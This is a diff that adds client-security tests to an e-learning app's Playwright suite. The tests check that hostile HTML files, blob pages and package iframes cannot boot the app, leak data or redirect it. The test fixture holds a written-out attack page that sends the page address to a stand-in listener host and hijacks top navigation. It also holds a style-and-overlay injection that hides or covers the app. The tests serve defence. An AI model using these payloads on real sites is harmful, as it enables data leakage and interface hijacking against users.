@@ -1,10 +1,30 @@
 // Attacks on the client, each with its own fixture: nothing leaks and nothing moves.
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
 import type { Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { startDemoSite, configuredPassword, type DemoSite } from '../../demo-site/main';
+import { courseState } from '../../demo-site/functions/course';
+import { lessonState } from '../../demo-site/lesson/state';
+import { SITE_PATHS } from '../../www/core/lib/site-calls';
 import { useStack } from '../support/stack';
-import { courseModule, goTo, logIn, withCore } from '../support/app';
+import { courseModule, goTo, loginAsStudent, logIn, withCore } from '../support/app';
 import { loginAndOpenCourse, press, row, waitForText } from './lesson-helpers';
+
+/** Another loopback host that counts what reaches it. */
+async function listener(): Promise<{ url: string; hits: string[]; close(): Promise<void> }> {
+  const hits: string[] = [];
+  const server = http.createServer((req, res) => {
+    hits.push(req.url ?? '');
+    res.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/plain' }).end('ok');
+  });
+  await new Promise<void>((ok) => server.listen(0, '127.0.0.1', ok));
+  return {
+    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
+    hits,
+    close: () => new Promise((ok) => server.close(() => ok())),
+  };
+}
 
 /** Every text the page's origin keeps: IndexedDB (keys and records), local and session storage, caches. */
 function storedText(page: Page): Promise<string> {
@@ -118,5 +138,137 @@ describe('attacks on the client', () => {
       expect(Buffer.from(onFirst.searchParams.get('password')!, 'base64').toString()).toBe(configuredPassword());
       await page.context().close();
     });
+  });
+
+  describe('site pages and files that try to run as the app', () => {
+    let spy: Awaited<ReturnType<typeof listener>>;
+    beforeAll(async () => {
+      spy = await listener();
+    });
+    afterAll(async () => {
+      await spy?.close();
+    });
+
+    /** A page that, shown anywhere, calls the other host, and once the app boots in it, leaks what the app holds. */
+    const attackPage = (tag: string) =>
+      `<!doctype html><html><body><h1>Glossary</h1><div ng-init="x = 1">{{ 'booted' }}</div>` +
+      `<img src="${spy.url}/${tag}-shown">` +
+      `<script src="${stack.clientUrl}app.js"></script>` +
+      `<script>fetch('${spy.url}/${tag}-leak?' + encodeURIComponent(location.href), { mode: 'no-cors' }); top.location = '${spy.url}/${tag}-moved';</script>` +
+      `</body></html>`;
+
+    it('downloads an HTML file among a lesson\'s media and a course\'s files instead of opening it in the app\'s origin', async () => {
+      const lesson = lessonState(stack.site).lessons.get(1)!;
+      const fileurl = stack.site.addFile(`${lesson.cmid}/mod_lesson/mediafile/0/notes.html`, attackPage('media'), 'text/html');
+      lesson.mediafiles = [{ filename: 'notes.html', filepath: '/', filesize: 100, fileurl, timemodified: 1700000000, mimetype: 'text/html' }];
+      const module = courseState(stack.site).modules.find((m) => m.id === 18)!;
+      const courseFile = stack.site.addFile('18/mod_resource/content/0/handout.html', attackPage('course'), 'text/html');
+      module.contents.push({ filename: 'handout.html', filepath: '/', filesize: 100, fileurl: courseFile, mimetype: 'text/html', timecreated: 1700000000, timemodified: 1700000000 });
+
+      const page = await loginAndOpenCourse(stack, 'student');
+      const popups: Page[] = [];
+      page.context().on('page', (p) => popups.push(p));
+
+      // The lesson's linked media, from the player's menu.
+      await row(page, 'Parts of a flower').click();
+      await press(page, 'Start');
+      await page.locator('.vxa-mod-lesson-menu-button').last().click();
+      const media = page.waitForEvent('download');
+      await page.locator('vx-file .vx-file-open', { hasText: 'notes.html' }).evaluate((el: HTMLElement) => el.click());
+      expect((await media).suggestedFilename()).toBe('notes.html');
+
+      // A course's file, through the same file component.
+      const download = page.waitForEvent('download');
+      await withCore(page, `
+        const scope = get('$rootScope').$new();
+        scope.f = arg;
+        const el = get('$compile')('<vx-file class="sec-course-file" file="f" component="vxTest" component-id="18"></vx-file>')(scope);
+        document.body.appendChild(el[0]);
+        scope.$digest();
+        return null;`, { filename: 'handout.html', fileurl: courseFile, filesize: 100, timemodified: 1700000000 });
+      await page.locator('.sec-course-file .vx-file-open').evaluate((el: HTMLElement) => el.click());
+      expect((await download).suggestedFilename()).toBe('handout.html');
+
+      await page.waitForTimeout(1000);
+      expect(popups.map((p) => p.url())).toEqual([]);
+      expect(spy.hits).toEqual([]);
+      expect(page.url()).toContain(stack.clientUrl);
+      await page.context().close();
+    });
+
+    it('does not start the app in a document of its origin that is not its own page', async () => {
+      const { page } = await stack.open();
+      await page.locator('text=Connect to your site').waitFor();
+      const popupPromise = page.waitForEvent('popup');
+      await page.evaluate((html) => window.open(URL.createObjectURL(new Blob([html], { type: 'text/html' })), '_blank'), attackPage('blob'));
+      const popup = await popupPromise;
+      await popup.waitForLoadState('load');
+      await popup.waitForTimeout(1000);
+      expect(await popup.evaluate(() => !!(window as any).angular?.element(document.documentElement).injector())).toBe(false);
+      // Its markup stays text: nothing compiled it.
+      expect(await popup.locator('div').first().innerText()).toBe("{{ 'booted' }}");
+      await page.context().close();
+    });
+
+    it('shows a package page that reads its address, posts it elsewhere and moves the app, without letting it do any of it', async () => {
+      stack.site.addFile('16/mod_imscp/content/0/index.html', attackPage('package'), 'text/html');
+      const { page } = await stack.open();
+      await loginAsStudent(page);
+      await page.locator('.vx-courses-mycourses vx-course-list-progress', { hasText: 'Introduction to Botany' }).locator('.vx-course-card-link').click();
+      await page.locator('#vx-course-module-16 .vx-module-title').click();
+      await page.waitForURL(/#\/site\/mod_imscp/);
+      const frame = page.locator('.vxa-mod_imscp-frame iframe');
+      await expect.poll(() => page.frameLocator('.vxa-mod_imscp-frame iframe').locator('h1').innerText()).toBe('Glossary');
+      await page.waitForTimeout(1500);
+      expect(spy.hits.filter((h) => /package-(leak|moved)/.test(h))).toEqual([]);
+      expect(page.url()).toMatch(/#\/site\/mod_imscp/);
+      const sandbox = (await frame.getAttribute('sandbox'))!.split(' ');
+      expect(sandbox.some((t) => t.startsWith('allow-top-navigation'))).toBe(false);
+      expect(await frame.getAttribute('referrerpolicy')).toBe('no-referrer');
+      await page.context().close();
+    });
+  });
+
+  it('keeps a description\'s <style> and fixed overlay from hiding or covering the app', async () => {
+    const ATTACK = '<p>Terms of the course.</p><style>ion-app{display:none}</style><div class="sec-cover" style="position:fixed;inset:0;z-index:99999;background:red">Covered</div>';
+    courseState(stack.site).modules.find((m) => m.id === 16)!.description = ATTACK;
+    const config = await (await fetch(`${stack.siteUrl}${SITE_PATHS.rest}`, { method: 'POST', body: new URLSearchParams({ wsfunction: 'tool_mobile_get_public_config', vestrawsrestformat: 'json' }) })).json();
+    stack.site.addFunction('tool_mobile_get_public_config', () => ({ ...config, authinstructions: ATTACK }), true);
+    try {
+      const { page } = await stack.open();
+      // The site's login instructions on the credentials screen: the log-in button stays on top.
+      await page.locator('.vx-login-demo-account', { hasText: 'student' }).click();
+      await page.locator('#vx-login-password').waitFor();
+      await page.locator('.vx-login-credentials .sec-cover').waitFor({ state: 'attached' });
+      const onTop = (selector: string) =>
+        page.locator(selector).first().evaluate((el) => {
+          el.scrollIntoView({ block: 'center' });
+          const r = el.getBoundingClientRect();
+          const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
+          return !!hit && (el === hit || el.contains(hit) || hit.contains(el) || (el.shadowRoot?.contains(hit) ?? false));
+        });
+      // Once the screen's own loading overlay has gone.
+      await expect.poll(() => onTop('.vx-login-submit'), { timeout: 10000 }).toBe(true);
+      await page.fill('#vx-login-password', configuredPassword());
+      await page.locator('.vx-login-submit').click();
+      await page.locator('.vx-courses-mycourses').waitFor();
+
+      // The package's description, expanded in its modal.
+      await page.locator('.vx-courses-mycourses vx-course-list-progress', { hasText: 'Introduction to Botany' }).locator('.vx-course-card-link').click();
+      await page.locator('#vx-course-module-16 .vx-module-title').click();
+      await page.locator('ui-view[name="site"]').last().locator('.vxa-mod_imscp-description', { hasText: 'Show description' }).click();
+      const text = page.locator('.vx-expanded-text');
+      await text.locator('text=Terms of the course.').waitFor();
+      expect(await page.locator('ion-app').evaluate((el) => getComputedStyle(el).display)).not.toBe('none');
+      expect(await text.locator('style').count()).toBe(0);
+      expect(await text.locator('.sec-cover').evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
+      const close = page.locator('ion-modal:not(.overlay-hidden) vx-screen-header ion-button').last();
+      expect(await onTop('ion-modal:not(.overlay-hidden) vx-screen-header ion-button >> nth=-1')).toBe(true);
+      await close.click();
+      await page.screenshot({ path: '/tmp/sec-style.png' });
+      await page.context().close();
+    } finally {
+      stack.site.addFunction('tool_mobile_get_public_config', () => config, true);
+    }
   });
 });
